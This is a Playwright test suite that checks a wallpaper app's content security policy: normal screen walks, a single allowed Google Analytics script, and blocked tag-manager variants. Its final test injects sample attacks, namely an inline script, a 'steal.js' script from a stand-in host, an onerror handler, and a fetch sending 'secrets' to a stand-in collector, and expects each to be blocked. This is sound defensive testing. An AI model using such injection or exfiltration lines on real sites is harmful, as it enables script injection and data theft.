import type { Page } from '@playwright/test';
import { loadSettings } from '../settings.config';
import { expect, openApp, systemBack, test } from './fixtures';
import { GTAG_SCRIPT, gtagCommands, navigationListeners, playGoogleAnalytics } from './google_analytics';
import { policySources, recordViolations } from './policy';
import { viewer, viewerTitle } from './viewer_helpers';

const settings = loadSettings();

const dashboard = (page: Page) => page.getByRole('region', { name: 'Dashboard page' });
const interstitial = (page: Page) => page.getByRole('dialog', { name: 'Test ad' });

/** Interstitials are on: one may stand over the page a navigation opened. */
async function closeAnyInterstitial(page: Page): Promise<void> {
  await page.waitForTimeout(600);
  if (await interstitial(page).isVisible()) await interstitial(page).getByRole('button', { name: 'Close ad' }).click();
  await expect(interstitial(page)).toHaveCount(0);
}

test.describe('the content security policy', () => {
  test('no screen raises a violation in normal use, with Google Analytics\' script running', async ({ page }) => {
    const violations = await recordViolations(page);
    const analytics = await playGoogleAnalytics(page);
    // The rate prompt is due at once, so it opens during the walk too.
    await page.addInitScript(() => {
      if (sessionStorage.getItem('seeded')) return;
      sessionStorage.setItem('seeded', '1');
      localStorage.setItem('CapacitorStorage.rateApp_minimumDate', '1');
      localStorage.setItem('CapacitorStorage.rateApp_launches', '50');
      navigator.canShare = () => true;
      navigator.share = async () => {};
    });
    const noneYet = async (screen: string) => expect(await violations(), screen).toEqual([]);
    // The prompt may open before the dashboard is seen: it hides the page from the accessibility tree.
    await page.goto('/');
    const rate = page.getByRole('dialog').filter({ hasText: 'Rate app' });
    await expect(rate).toBeVisible();
    await rate.getByRole('button', { name: 'Maybe later' }).click();
    await noneYet('dashboard and rate prompt');

    await dashboard(page).getByRole('button', { name: 'Search', exact: true }).click();
    await dashboard(page).getByPlaceholder('Search').fill('gallery');
    await expect(dashboard(page).getByText('No matches found')).toHaveCount(0);
    await systemBack(page);
    await noneYet('search');

    await dashboard(page).getByRole('button', { name: 'Click to View All Styles' }).click();
    await closeAnyInterstitial(page);
    const grid = page.getByTestId('gallery-grid');
    await expect(grid.getByRole('img', { name: 'Vestora (100)' })).toBeVisible();
    await grid.evaluate((el) => (el.scrollTop = 2000));
    await page.waitForTimeout(300);
    await grid.evaluate((el) => (el.scrollTop = 0));
    await noneYet('gallery grid');

    await grid.getByRole('img', { name: 'Vestora (100)' }).tap();
    await closeAnyInterstitial(page);
    await expect(viewerTitle(page)).toHaveText('Vestora (100)');
    await viewer(page).getByRole('button', { name: 'Share' }).tap();
    await expect(page.getByRole('dialog', { name: 'Sharing' })).toHaveCount(0);
    await viewer(page).getByRole('button', { name: 'Zoom' }).tap();
    await viewer(page).locator('.swiper').tap({ position: { x: 180, y: 300 } });
    await noneYet('viewer and share');
    await viewer(page).getByRole('button', { name: 'SET AS WALLPAPER' }).tap();
    await expect(page.getByRole('button', { name: 'Crop and set as wallpaper' })).toBeVisible();
    await page.waitForTimeout(300);
    await noneYet('crop screen');
    await page.getByRole('button', { name: 'Crop and set as wallpaper' }).tap();
    const where = page.getByRole('dialog');
    await expect(where).toBeVisible({ timeout: 20_000 });
    await where.getByText('Home screen', { exact: false }).first().click();
    await page.waitForTimeout(500);
    await noneYet('wallpaper');
    await systemBack(page);
    await expect(viewer(page)).toHaveCount(0);
    await systemBack(page);
    await closeAnyInterstitial(page);
    await expect(dashboard(page)).toBeVisible();

    await page.goto('/about');
    await expect(page.getByRole('region', { name: 'About page' })).toBeVisible();
    await page.waitForTimeout(500);
    // Both page loads started Firebase, which loaded the script and had it measure.
    await expect.poll(() => analytics.collects.length).toBe(2);
    expect(analytics.scriptRequests).toHaveLength(2);
    await noneYet('about page');
  });

  test('allows Google Analytics\' one script by its address, and no other script host: Firebase Analytics starts and collects', async ({ page }) => {
    const violations = await recordViolations(page);
    const analytics = await playGoogleAnalytics(page);
    await openApp(page);
    const scriptSources = await policySources(page, 'script-src');
    expect(scriptSources.filter((source) => source.includes('*'))).toEqual([]);
    expect(scriptSources.filter((source) => /^https?:/.test(source))).toEqual([GTAG_SCRIPT]);

    // The analytics facade joins the navigation listeners only once Firebase has its client id,
    // which only the script gives it.
    await expect.poll(() => navigationListeners(page), { timeout: 15_000 }).toBe(3);
    expect(analytics.scriptRequests).toEqual([`${GTAG_SCRIPT}?l=dataLayer&id=${settings.firebaseMeasurementId}`]);
    const commands = await gtagCommands(page);
    expect(commands).toContainEqual(['config', settings.firebaseMeasurementId]);
    expect(commands).toContainEqual(['get', settings.firebaseMeasurementId]);
    await expect.poll(() => analytics.collects).toEqual([expect.stringContaining(`tid=${settings.firebaseMeasurementId}`)]);
    expect(await violations()).toEqual([]);
  });

  test('refuses any other script of Google Tag Manager: anyone\'s tag container, another path, another host', async ({ page }) => {
    const violations = await recordViolations(page);
    const requested: string[] = [];
    // The app's own analytics may load its one allowed script meanwhile (the case above): it is
    // none of these, and is answered with an empty script.
    const allowed = `${GTAG_SCRIPT}?l=dataLayer&id=${settings.firebaseMeasurementId}`;
    await page.route(/^https:\/\/[a-z0-9.-]*googletagmanager\.com\//, (route) => {
      if (route.request().url() === allowed) return route.fulfill({ status: 200, contentType: 'text/javascript', body: '' });
      requested.push(route.request().url());
      return route.fulfill({ status: 200, contentType: 'text/javascript', body: 'window.__ran.push(document.currentScript.src)' });
    });
    await openApp(page);
    const blocked = [
      'https://www.googletagmanager.com/gtm.js?id=GTM-ABC1234',
      'https://www.googletagmanager.com/gtag/js/../../gtm.js?id=GTM-ABC1234',
      'https://www.googletagmanager.com/gtag/jsx?id=G-7KQ2M4XZ9P',
      'https://tags.googletagmanager.com/gtag/js?id=G-7KQ2M4XZ9P',
    ];
    const ran = await page.evaluate(async (addresses) => {
      const w = window as unknown as { __ran: string[] };
      w.__ran = [];
      await Promise.all(
        addresses.map(
          (address) =>
            new Promise((resolve) => {
              const script = document.createElement('script');
              script.src = address;
              script.onload = script.onerror = resolve;
              document.head.append(script);
            }),
        ),
      );
      return w.__ran;
    }, blocked);
    expect(ran).toEqual([]);
    expect(requested).toEqual([]);
    expect((await violations()).filter((v) => v.directive === 'script-src-elem')).toHaveLength(blocked.length);
  });

  test('a script that got into the page does not run', async ({ page }) => {
    const violations = await recordViolations(page);
    await openApp(page);
    const ran = await page.evaluate(async () => {
      const w = window as unknown as { __ran: string[] };
      w.__ran = [];
      const inline = document.createElement('script');
      inline.textContent = "window.__ran.push('inline')";
      document.head.append(inline);
      const outside = document.createElement('script');
      outside.src = 'https://scripts.example.net/steal.js';
      document.head.append(outside);
      const handler = document.createElement('img');
      handler.setAttribute('src', 'data:,');
      handler.setAttribute('onerror', "window.__ran.push('handler')");
      document.body.append(handler);
      // A string run as code later, outside this test's own evaluation (which the browser lets eval).
      setTimeout("window.__ran.push('string timer')" as unknown as () => void);
      await new Promise((resolve) => setTimeout(resolve, 300));
      return w.__ran;
    });
    expect(ran).toEqual([]);
    const directives = (await violations()).map((v) => v.directive).sort();
    expect(directives).toEqual(['script-src', 'script-src-attr', 'script-src-elem', 'script-src-elem']);
    // Data could not leave for a host of its choosing either.
    const sent = await page.evaluate(() => fetch('https://collector.example.net/', { method: 'POST', body: 'secrets' }).then(() => 'sent', () => 'refused'));
    expect(sent).toBe('refused');
    expect((await violations()).map((v) => v.directive)).toContain('connect-src');
  });
});
